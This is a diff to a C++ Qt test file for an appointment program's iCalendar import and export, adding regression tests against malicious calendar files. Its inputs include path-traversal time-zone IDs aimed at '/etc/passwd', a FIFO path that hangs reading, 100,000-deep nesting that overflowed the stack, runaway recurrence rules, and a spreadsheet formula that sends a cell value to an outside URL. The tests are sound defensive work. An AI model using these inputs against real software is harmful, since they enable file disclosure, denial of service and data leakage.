@@ -2,6 +2,7 @@
 // of what is written, times and repeats read from other programs' files,
 // what is skipped, malformed files and importing twice.
 #include "AppointmentStore.h"
+#include "ExportResult.h"
 #include "ICalendarExport.h"
 #include "ICalendarImport.h"
 #include "StoreOf.h"
@@ -104,7 +105,11 @@ private Q_SLOTS:
     void malformedFileChangesNothing_data();
     void malformedFileChangesNothing();
     void importingTwiceAddsNothing();
+    void nestingIsRefusedPast100_data();
+    void nestingIsRefusedPast100();
+    void repeatsAreReadWithinBounds_data();
     void repeatsAreReadWithinBounds();
+    void tzidIsNeverAFileName();
     void importReadsOnlyRegularFiles();
 };
 
@@ -118,14 +123,18 @@ void ICalendarTest::roundTripGivesTheSameAppointments_data()
         "07/15/2003 09:30|Jones, Mary|Paid; \"cash\"",
         "07/15/2003 09:30|Jones, Mary|Paid; \"cash\"",
         "12/31/2003 23:45|Back\\slash \\n and \\, and ;|a:b;c,d\\e",
-        "01/01/2004 00:00|" + longName + "|" + longName,
-        "02/29/2004 06:15||no name",
-        "03/28/2004 02:30|Night owl|",
-        "04/04/2004 02:30|In the hour New York skips|",
+        "01/01/2004 00:00|" + longName + "|" + longName, "02/29/2004 06:15||no name",
+        "03/28/2004 02:30|Night owl|", "04/04/2004 02:30|In the hour New York skips|",
         "10/26/2003 01:30|In the hour New York repeats|",
         "7/5/2003 9:30|Short form|written in the standard form",
         "11/02/2003 01:30|Ünïcödé 日本語 Ελληνικά|مرحبا",
-        QStringLiteral("08/01/2003 10:00|Ann%1Smith|paid%1 in cash").arg(QChar(0))};
+        QStringLiteral("08/01/2003 10:00|Ann%1Smith|paid%1 in cash").arg(QChar(0)),
+        "08/02/2003 10:00|  Spaced Ann  |\t a tab and spaces \t", "08/03/2003 10:00|   |   ",
+        "08/04/2003 10:00| \\, | ;: ",
+        // As typed: only CSV guards against spreadsheet formulas.
+        "08/06/2003 10:00|=HYPERLINK(\"http://example.com/?\"&A1)|@SUM(A1) -1 +1",
+        "08/05/2003 10:00|Folded" + QString(100, u' ') + "|" + QString(80, u' ') + "in the middle" +
+            QString(80, u' ')};
     QTest::newRow("awkward values in Kathmandu (+05:45)")
         << QByteArray("Asia/Kathmandu") << awkward;
     QTest::newRow("awkward values in Kiritimati (+14:00)")
@@ -161,6 +170,11 @@ void ICalendarTest::roundTripGivesTheSameAppointments()
     // iCalendar cannot carry a NUL: it goes as a space.
     expected.replaceInStrings(QString(QChar(0)), QStringLiteral(" "));
     QCOMPARE(rowsOf(back), expected);
+
+    // Every value came back exactly, so our own export adds nothing again.
+    const ImportResult again = importInto(back, ics);
+    QCOMPARE(again.added, 0);
+    QCOMPARE(again.present, appointments.size());
 }
 
 void ICalendarTest::exportWritesLocalWallClock_data()
@@ -246,6 +260,39 @@ void ICalendarTest::importConvertsToLocalTime_data()
         << "07/15/2003 17:00";
     QTest::newRow("TZID naming a zone libical knows")
         << vevent({"DTSTART;TZID=Europe/Berlin:20030715T180000"}) << "07/15/2003 09:00";
+    const auto zone = [](const QString &tzid, const QString &offset, const QString &rule) {
+        return QStringList{"BEGIN:VTIMEZONE",
+                           "TZID:" + tzid,
+                           "BEGIN:STANDARD",
+                           "DTSTART:16010101T000000",
+                           "TZOFFSETFROM:" + offset,
+                           "TZOFFSETTO:" + offset,
+                           rule,
+                           "END:STANDARD",
+                           "END:VTIMEZONE"};
+    };
+    QTest::newRow("a VTIMEZONE named like a path is the file's own")
+        << zone("../../../../etc/passwd", "+0900", "RRULE:FREQ=YEARLY") +
+               vevent({"DTSTART;TZID=../../../../etc/passwd:20030716T090000"})
+        << "07/15/2003 17:00";
+    QTest::newRow("a VTIMEZONE under a zone the system knows gives way to the system's")
+        << zone("Europe/Berlin", "+0900", "RRULE:FREQ=YEARLY") +
+               vevent({"DTSTART;TZID=Europe/Berlin:20030715T180000"})
+        << "07/15/2003 09:00";
+    QTest::newRow("a system zone's VTIMEZONE whose rule repeats every second")
+        << zone("Europe/Berlin", "+0900", "RRULE:FREQ=SECONDLY") +
+               vevent({"DTSTART;TZID=Europe/Berlin:20030715T180000"})
+        << "07/15/2003 09:00";
+    QTest::newRow("a VTIMEZONE whose rule repeats every second is not used: floating")
+        << zone("Mine", "+0900", "RRULE:FREQ=SECONDLY") +
+               vevent({"DTSTART;TZID=Mine:20030715T093000"})
+        << "07/15/2003 09:30";
+    QTest::newRow("a VTIMEZONE that changes every day of the year is not used: floating")
+        << zone("Mine", "+0900",
+                "RRULE:FREQ=YEARLY;BYMONTH=1,2,3,4,5,6,7,8,9,10,11,12;BYMONTHDAY=1,2,3,4,5,6,7,8,"
+                "9,10,11,12,13,14,15,16,17,18,19,20,21,22,23,24,25,26,27,28,29,30,31") +
+               vevent({"DTSTART;TZID=Mine:20030715T093000"})
+        << "07/15/2003 09:30";
     QTest::newRow("TZID across the date line")
         << vevent({"DTSTART;TZID=Pacific/Kiritimati:20030716T010000"}) << "07/15/2003 04:00";
     QTest::newRow("floating") << vevent({"DTSTART:20030715T093000"}) << "07/15/2003 09:30";
@@ -431,23 +478,111 @@ void ICalendarTest::importingTwiceAddsNothing()
                                          "07/16/2003 10:00|Bob|Paid"}));
 }
 
-// A rule that repeats every minute would fill the memory before the last day.
+void ICalendarTest::nestingIsRefusedPast100_data()
+{
+    QTest::addColumn<int>("levels"); // below the calendar
+    QTest::addColumn<QString>("error");
+
+    QTest::newRow("100 levels with the calendar: read") << 99 << QString();
+    QTest::newRow("101 levels: refused")
+        << 100 << "line 103: components are nested more than 100 deep";
+    QTest::newRow("100,000 levels: refused, not a crash")
+        << 100000 << "line 103: components are nested more than 100 deep";
+}
+
+// libical frees nested components by recursion: 100,000 levels overflowed the stack.
+void ICalendarTest::nestingIsRefusedPast100()
+{
+    QFETCH(int, levels);
+    QFETCH(QString, error);
+
+    QStringList lines;
+    for (int i = 0; i < levels; ++i)
+        lines << QStringLiteral("BEGIN:X-NESTED");
+    for (int i = 0; i < levels; ++i)
+        lines << QStringLiteral("END:X-NESTED");
+    AppointmentStore store = storeOf({"07/15/2003 09:30|Kept|"});
+    const ImportResult result =
+        importInto(store, calendar(lines + vevent({"DTSTART:20030716T093000", "SUMMARY:Ann"})));
+    QCOMPARE(result.error, error);
+    QCOMPARE(store.count(), error.isEmpty() ? 2 : 1);
+}
+
+void ICalendarTest::repeatsAreReadWithinBounds_data()
+{
+    QTest::addColumn<QString>("rule");
+    QTest::addColumn<int>("events");
+    QTest::addColumn<int>("added"); // of those events
+    QTest::addColumn<int>("cutShort");
+    QTest::addColumn<int>("rulesCut");
+
+    // A rule that repeats every minute would fill the memory before the last day.
+    QTest::newRow("every minute: 10,000 repeats") << "FREQ=MINUTELY" << 1 << 10000 << 1 << 0;
+    // A rule that never matches took minutes of libical's steps to say so.
+    QTest::newRow("every minute of February 30, which never comes")
+        << "FREQ=MINUTELY;BYMONTH=2;BYMONTHDAY=30" << 1 << 1 << 0 << 1;
+    QTest::newRow("every second of February 30")
+        << "FREQ=SECONDLY;BYMONTH=2;BYMONTHDAY=30" << 1 << 1 << 0 << 1;
+    QTest::newRow("every second of the hours of February 30, daily")
+        << "FREQ=DAILY;BYMONTH=2;BYMONTHDAY=30;BYHOUR=0,1,2,3,4,5,6,7,8,9,10,11,12,13,14,15,16,"
+           "17,18,19,20,21,22,23;BYMINUTE=0,1,2,3,4,5,6,7,8,9,10,11,12,13,14,15,16,17,18,19,20,"
+           "21,22,23,24,25,26,27,28,29,30,31,32,33,34,35,36,37,38,39,40,41,42,43,44,45,46,47,48,"
+           "49,50,51,52,53,54,55,56,57,58,59"
+        << 1 << 1 << 0 << 1;
+    QTest::newRow("twenty such rules: the file's steps run out")
+        << "FREQ=MINUTELY;BYMONTH=2;BYMONTHDAY=30" << 20 << 20 << 0 << 20;
+}
+
 void ICalendarTest::repeatsAreReadWithinBounds()
 {
+    QFETCH(QString, rule);
+    QFETCH(int, events);
+    QFETCH(int, added);
+    QFETCH(int, cutShort);
+    QFETCH(int, rulesCut);
+
+    // An ordinary rule before them is read whole.
+    QStringList lines =
+        vevent({"DTSTART:20030715T093000", "SUMMARY:Bob", "RRULE:FREQ=DAILY;COUNT=2"}, "b");
+    for (int i = 0; i < events; ++i)
+        lines += vevent(
+            {"DTSTART:20030715T093000", QStringLiteral("SUMMARY:Ann %1").arg(i), "RRULE:" + rule},
+            QStringLiteral("e%1").arg(i));
     AppointmentStore store;
-    const ImportResult result = importInto(
-        store,
-        calendar(
-            vevent({"DTSTART:20030715T093000", "SUMMARY:Ann", "RRULE:FREQ=MINUTELY"}) +
-            vevent({"DTSTART:20030715T093000", "SUMMARY:Bob", "RRULE:FREQ=DAILY;COUNT=2"}, "e2")),
-        QDate(2003, 12, 31));
+    const ImportResult result = importInto(store, calendar(lines), QDate(2003, 12, 31));
     QCOMPARE(result.error, QString());
-    QCOMPARE(result.added, 10000 + 2);
-    QCOMPARE(result.cutShort, 1);
-    QVERIFY2(result.Summary(QStringLiteral("a.ics"))
-                 .endsWith(QStringLiteral(" Not every time of 1 repeating event was read: they "
-                                          "repeat too often.")),
-             qPrintable(result.Summary(QStringLiteral("a.ics"))));
+    QCOMPARE(result.added, added + 2);
+    QCOMPARE(result.cutShort, cutShort);
+    QCOMPARE(result.rulesCut, rulesCut);
+    const QString summary = result.Summary(QStringLiteral("a.ics"));
+    QCOMPARE(summary.contains(QStringLiteral(" was read: they repeat too often.")), cutShort > 0);
+    QCOMPARE(
+        summary.contains(
+            QStringLiteral("Not every time of %1 was read: following their rules takes too long.")
+                .arg(CountOf(rulesCut, "repeating event", "repeating events"))),
+        rulesCut > 0);
+}
+
+// libical opened /usr/share/zoneinfo/<TZID>: a path read another file, and a
+// FIFO blocked the import for good. Such a TZID is an unknown zone.
+void ICalendarTest::tzidIsNeverAFileName()
+{
+    QTemporaryDir dir;
+    const QString fifo = dir.filePath(QStringLiteral("zone"));
+    QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
+    const QStringList tzids{"../../../../etc/passwd", "/etc/passwd", "../../../.." + fifo,
+                            "/freeassociation.sourceforge.net/../../../.." + fifo};
+    QStringList lines;
+    for (const QString &tzid : tzids)
+        lines += vevent({"DTSTART;TZID=" + tzid + ":20030715T093000", "SUMMARY:" + tzid}, tzid);
+
+    TimeZoneScope scope("America/Los_Angeles");
+    AppointmentStore store;
+    QCOMPARE(importInto(store, calendar(lines)).error, QString());
+    QStringList floating;
+    for (const QString &tzid : tzids)
+        floating << "07/15/2003 09:30|" + tzid + "|";
+    QCOMPARE(rowsOf(store), floating);
 }
 
 // A FIFO or a folder is refused before it is read: neither hangs the import.
